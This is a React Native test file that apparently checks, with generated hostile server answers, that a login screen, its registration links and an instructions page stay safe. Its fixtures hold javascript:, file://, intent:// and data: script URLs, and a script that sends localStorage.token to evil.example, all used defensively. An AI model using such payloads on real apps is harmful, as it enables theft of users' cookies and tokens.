/** @jest-environment ./test/hostile/rejectionEnvironment.js */
import { act, configure, fireEvent, screen, waitFor } from '@testing-library/react-native';
import * as fc from 'fast-check';
// The test watches what reaches the platform's dialog and browser opener.
import { Alert, Linking } from 'react-native';

import { NO_CONNECTION_TEXT } from '../../ui/texts';
import { MANUAL_UNAVAILABLE_TEXT } from '../../screens/account/laterTexts';
import { chooseInDropdown } from '../dropdownSupport';
import { answerTo, bodyOf, fieldText, isRecord, type Generated } from './hostileAnswers';
import { AS_SHOWN, FIRST_SHOW, HostileServer, hostileRun, PROPERTY_TIMEOUT_MS, receivedText, RUNS, WAITING } from './hostileRun';
import { companyRecord as company, SIGNED_IN_WITH_EVERY_APP } from '../accounts';
import { settle } from '../userActions';

// Each property below calls hostileRun for every generated answer inside a single test, so the
// limit has to cover the whole series and not one case.
jest.setTimeout(PROPERTY_TIMEOUT_MS);
// Raises the default wait of waitFor and the findBy queries to 2.5 seconds. Queries that are given
// FIRST_SHOW use those options instead.
configure({ asyncUtilTimeout: 2500 });

const LOGIN = 'prijava-preduzece';
const LINKS = 'registration_links.php';
const INSTRUCTIONS = 'mobilna_aplikacija_uputstvo?preduzece_id=1';
const COMPANY_PROMPT = 'Izaberite preduzeće';
const MISSING_LINK = 'Link nije ispravan!';

const isSuccess = (status: number) => status >= 200 && status <= 299;

let alert: jest.SpyInstance;
let openURL: jest.SpyInstance;
beforeEach(() => {
  // Dialogs are swallowed and only recorded. The hooks run once per test, not once per generated
  // answer, so calls pile up across the cases of a property unless the property clears them
  // itself.
  alert = jest.spyOn(Alert, 'alert').mockImplementation(() => undefined);
  openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
});
afterEach(() => jest.restoreAllMocks());

/** A link may reach the browser only with a web scheme; a plain web address must reach it. */
function expectLinkHandled(address: string | undefined) {
  // Reads the openings recorded since the last mockClear. A caller that has pressed another link
  // before must clear openURL first, or that opening is counted here too.
  const calls = openURL.mock.calls.map(([opened]) => opened as string);
  for (const opened of calls) expect(opened.trim()).toMatch(/^https?:/i);
  // A plain address must be opened exactly once and unchanged. Something like "https:/x" passes
  // the scheme check above but not this pattern, so it falls to the other branch, where nothing
  // may be opened.
  if (address !== undefined && /^https?:\/\/[a-z0-9]/i.test(address)) expect(calls).toEqual([address]);
  else {
    expect(calls).toEqual([]);
    // Also the expected result when no link was received at all. Only the last dialog is compared,
    // because pressing the footer earlier may have raised one of its own.
    expect(alert).toHaveBeenLastCalledWith(MISSING_LINK);
  }
}

const HOSTILE_LINKS = [
  'https://korvento.example/registracija',
  'javascript:alert(document.cookie)',
  'file:///data/user/0/me.korvento/files/store',
  'intent://scan/#Intent;scheme=zxing;end',
  'data:text/html,<script>alert(1)</script>',
];
/**
 * One list of rows per link, built around the overwrite rules in linksOf. For index 1 the third
 * row carries an empty registration link, so the javascript: address of the first row must
 * survive. The empty row and the null site must likewise leave earlier values alone.
 */
const LINK_ROWS = HOSTILE_LINKS.map((link, index) => [
  { link_za_registraciju_mob_app: link, korventoerp_link_mob_app: index === 0 ? 'korvento.example' : link, id: index },
  {},
  { link_za_registraciju_mob_app: index === 1 ? '' : link },
  { korventoerp_link_mob_app: null },
]);

/** The links as the screen takes them: later rows overwrite, empty values do not, a missing row ends the reading. */
function linksOf(fate: Generated): { registration?: string; site?: string } {
  // A refused or unanswered load yields no links, so pressing the registration link must then end
  // in the missing-link dialog.
  if ('noAnswer' in fate || !isSuccess(fate.status)) return {};
  const rows = bodyOf(receivedText(fate));
  const links: { registration?: string; site?: string } = {};
  if (!Array.isArray(rows)) return links;
  for (const row of rows) {
    // With rows A, null, B the result is A: whatever follows the null is not read. Other entries
    // that are not records are merely skipped by the next line, and the rows after them still
    // count.
    if (row === null) break;
    if (!isRecord(row)) continue;
    const { link_za_registraciju_mob_app: registration, korventoerp_link_mob_app: site } = row;
    // The two fields are judged separately, so one row may replace the registration link while the
    // site stays from an earlier row. Values that are not text are ignored just like empty ones.
    if (typeof registration === 'string' && registration !== '') links.registration = registration;
    if (typeof site === 'string' && site !== '') links.site = site;
  }
  return links;
}

describe('the login screen under any answer to the registration links', () => {
  test('offers the links it can read, opens only web addresses, and shows the form whatever came', async () => {
    // The assertion has to be awaited: an async property reports its counterexample by rejecting,
    // and without the await the test would end before that.
    await fc.assert(
      fc.asyncProperty(answerTo({ success: LINK_ROWS, failure: [{ error: 'Greška.' }] }), async (fate) => {
        alert.mockClear();
        openURL.mockClear();
        await hostileRun({}, new HostileServer().answer(LINKS, fate), async (app) => {
          await screen.findByRole('button', { name: 'Prijavite se' }, FIRST_SHOW);
          // This only shows that the request went out. The answer still has to reach the screen,
          // hence the settle before comparing with linksOf.
          await waitFor(() => expect(app.server.to(LINKS)).toHaveLength(1));
          await settle();
          const expected = linksOf(fate);
          if (expected.site) {
            const footer = screen.getByText(expected.site, AS_SHOWN);
            fireEvent.press(footer);
            // An empty async act lets promise callbacks started by the press run, so that the
            // recorded calls are complete when they are read.
            await act(async () => undefined);
            // The site is shown without its scheme and always opened over https.
            for (const [opened] of openURL.mock.calls) expect(opened).toBe(`https://${expected.site}`);
            // expectLinkHandled demands an exact list of openings, so the footer's own opening
            // must not remain in it.
            openURL.mockClear();
          }
          fireEvent.press(screen.getByRole('link', { name: 'Registrujte se.' }));
          await act(async () => undefined);
          expectLinkHandled(expected.registration);
        });
      }),
      { numRuns: RUNS },
    );
  });
});

/**
 * The well-formed answer given to answerTo as its success case. One company has a numeric id and
 * the other a text id, which is why choosable compares ids as strings.
 */
const LOGIN_ANSWER = {
  token: 'usr-5b1e2c9d8f7a6e3b',
  user_id: 17,
  name_surname: 'Marko Marković',
  companies: [company(7, 'Prva d.o.o.', 'api-7f3c9e1d2b4a'), company('PG-07', 'Đurđevak a.d.', 'api-0d8e6b5c4a39')],
  poslovne_funkcije: [{ naziv: 'skeniranje_qr' }, { naziv: 'pregled_fotografisanih_dokumenata' }, { naziv: 'knjigovodstvo' }],
};
/**
 * The leading space is deliberate test input: the stored user_email is later compared with this
 * exact text, so trimming it on the way would fail the test.
 */
const TYPED_EMAIL = ' marko@primjer.me';

/**
 * The first company a user can choose and tell apart: an object with a plain, unique name, an
 * identifier no other record shares (records with the same identifier are all taken, in order) and
 * a usable token.
 */
function choosable(companies: unknown): Record<string, unknown> | null {
  if (!Array.isArray(companies)) return null;
  // Entries that are not records are dropped before the first is taken, so a list of a number
  // followed by a company yields that company.
  const records = companies.filter(isRecord);
  const first = records[0];
  // If the first record is unusable the result is null, without trying the second. The test then
  // stops at the company screen instead of choosing.
  if (!first || typeof first.api_token !== 'string' || first.api_token === '' || first.id === undefined) return null;
  const name = String(first.naziv ?? '');
  // The name must be non-empty, with single spaces and none at the ends, so it can be found by its
  // visible text. It must also differ from the prompt, which is on the same screen.
  const plain = /^\S+( \S+)*$/.test(name) && name.length < 200 && name !== COMPANY_PROMPT;
  // Counts the records sharing the first one's value, itself included, so 1 means unique. An id of
  // 7 and an id of "7" collide here. In LOGIN_ANSWER both name and id count 1, so "Prva d.o.o." is
  // chosen.
  const alone = (field: (record: Record<string, unknown>) => string) => records.filter((record) => field(record) === field(first)).length === 1;
  return plain && alone((record) => String(record.naziv ?? '')) && alone((record) => String(record.id)) ? first : null;
}

describe('the login screen under any answer to the login', () => {
  test('signs in only with a user token, shows the error text of a refusal, and the company choice copes with any company list', async () => {
    await fc.assert(
      fc.asyncProperty(answerTo({ success: [LOGIN_ANSWER], failure: [{ error: 'Pogrešna lozinka.' }] }), async (fate) => {
        const server = new HostileServer().on(LINKS, { status: 200, body: [] }).answer(LOGIN, fate);
        await hostileRun({}, server, async (app) => {
          fireEvent.changeText(await screen.findByLabelText('Korisničko ime', {}, FIRST_SHOW), TYPED_EMAIL);
          fireEvent.changeText(screen.getByLabelText('Lozinka'), 'šifra1234');
          fireEvent.press(screen.getByRole('button', { name: 'Prijavite se' }));
          await waitFor(() => expect(app.server.to(LOGIN)).toHaveLength(1));
          await settle();

          const body = 'noAnswer' in fate ? null : bodyOf(receivedText(fate));
          // A successful status is not enough: a 200 whose token is a number, or whose body is not
          // a record, must leave the user on the login screen with no token stored.
          const signedIn = !('noAnswer' in fate) && isSuccess(fate.status) && isRecord(body) && typeof body.token === 'string';
          if (!signedIn) {
            expect(app.stack()).toEqual(['Prijava']);
            expect(app.backing.snapshot().token).toBeUndefined();
            // Only a refusing status obliges the screen to show the error field. A success without
            // a usable token has no required text.
            const refusal = !('noAnswer' in fate) && !isSuccess(fate.status) ? fieldText(body, 'error') : '';
            if (refusal) expect(screen.getByText(refusal, AS_SHOWN)).toBeOnTheScreen();
            return;
          }
          const answer = body as Record<string, unknown>;
          await waitFor(() => expect(app.stack()).toEqual(['Prijava', 'Preduzeće']));
          const stored = app.backing.snapshot();
          expect(stored.token).toBe(answer.token);
          expect(stored.user_email).toBe(TYPED_EMAIL);
          expect(screen.getByRole('button', { name: COMPANY_PROMPT })).toBeOnTheScreen();

          const chosen = choosable(answer.companies);
          // For an ambiguous or unusable company list the case ends here, having shown that the
          // company screen opened and still offers its prompt.
          if (!chosen) return;
          await chooseInDropdown(COMPANY_PROMPT, String(chosen.naziv ?? ''));
          // The stack must hold the home screen alone, so login and company choice are no longer
          // beneath it to go back to.
          await waitFor(() => expect(app.stack()).toEqual(['Početna']));
          await screen.findByText('Profil ');
          await settle();
          const afterChoice = app.backing.snapshot();
          // The company token is stored as JSON and has to be parsed before comparing, while the
          // company name is stored as plain text.
          expect(JSON.parse(afterChoice.company_token)).toBe(chosen.api_token);
          expect(afterChoice.company_name).toBe(String(chosen.naziv ?? ''));
        });
      }),
      { numRuns: RUNS },
    );
  });
});

/**
 * Each part has its own check: the paragraph must be drawn, the javascript: link must end in the
 * dialog, and the script's text must not appear.
 */
const MANUAL = {
  data: {
    sadrzaj:
      '<h1>Uputstvo</h1><p>Prvi korak</p><p><a href="javascript:alert(1)">Klik</a></p>' +
      '<script>fetch("https://evil.example/?t=" + localStorage.token)</script>',
  },
};

describe('the instructions screen under any answer to the manual page', () => {
  test('ends the waiting on any answer, shows the page it can read, and a message with a retry for a failure', async () => {
    await fc.assert(
      fc.asyncProperty(answerTo({ success: [MANUAL], failure: [{ error: 'Nema stranice.' }] }), async (fate) => {
        openURL.mockClear();
        await hostileRun(SIGNED_IN_WITH_EVERY_APP, new HostileServer().answer(INSTRUCTIONS, fate), async (app) => {
          await waitFor(() => expect(app.stack()).toEqual(['Početna']), FIRST_SHOW);
          fireEvent.press(await screen.findByRole('button', { name: 'Uputstvo' }));
          await waitFor(() => expect(app.server.to(INSTRUCTIONS)).toHaveLength(1));
          await settle();
          if ('noAnswer' in fate) {
            expect(await screen.findByText(NO_CONNECTION_TEXT)).toBeOnTheScreen();
            expect(screen.getByRole('button', { name: 'Pokušajte ponovo' })).toBeOnTheScreen();
            return;
          }
          await waitFor(() => expect(screen.queryByRole('progressbar', WAITING)).toBeNull());
          // There is no return here, so the checks at the end also run for a failure; page is then
          // empty and the manual's paragraph must be absent.
          if (!isSuccess(fate.status)) {
            expect(screen.getByText(MANUAL_UNAVAILABLE_TEXT)).toBeOnTheScreen();
            expect(screen.getByRole('button', { name: 'Pokušajte ponovo' })).toBeOnTheScreen();
          }
          const body = bodyOf(receivedText(fate));
          const data = isRecord(body) ? body.data : undefined;
          const page = isSuccess(fate.status) && isRecord(data) && typeof data.sadrzaj === 'string' ? data.sadrzaj : '';
          // Only the unaltered manual gets the exact checks. A changed body may have lost the
          // paragraph or the link, so nothing definite can be expected of it.
          if (page === MANUAL.data.sadrzaj) {
            expect(await screen.findByText('Prvi korak')).toBeOnTheScreen();
            fireEvent.press(screen.getByText('Klik'));
            expect(openURL).not.toHaveBeenCalled();
            expect(alert).toHaveBeenLastCalledWith(MISSING_LINK);
          }
          if (page === '') expect(screen.queryByText('Prvi korak')).toBeNull();
          // In MANUAL this address occurs only inside the script, so finding it on the screen
          // would mean the script's source was drawn as text.
          expect(screen.queryByText(/evil\.example/)).toBeNull();
        });
      }),
      { numRuns: RUNS },
    );
  });
});
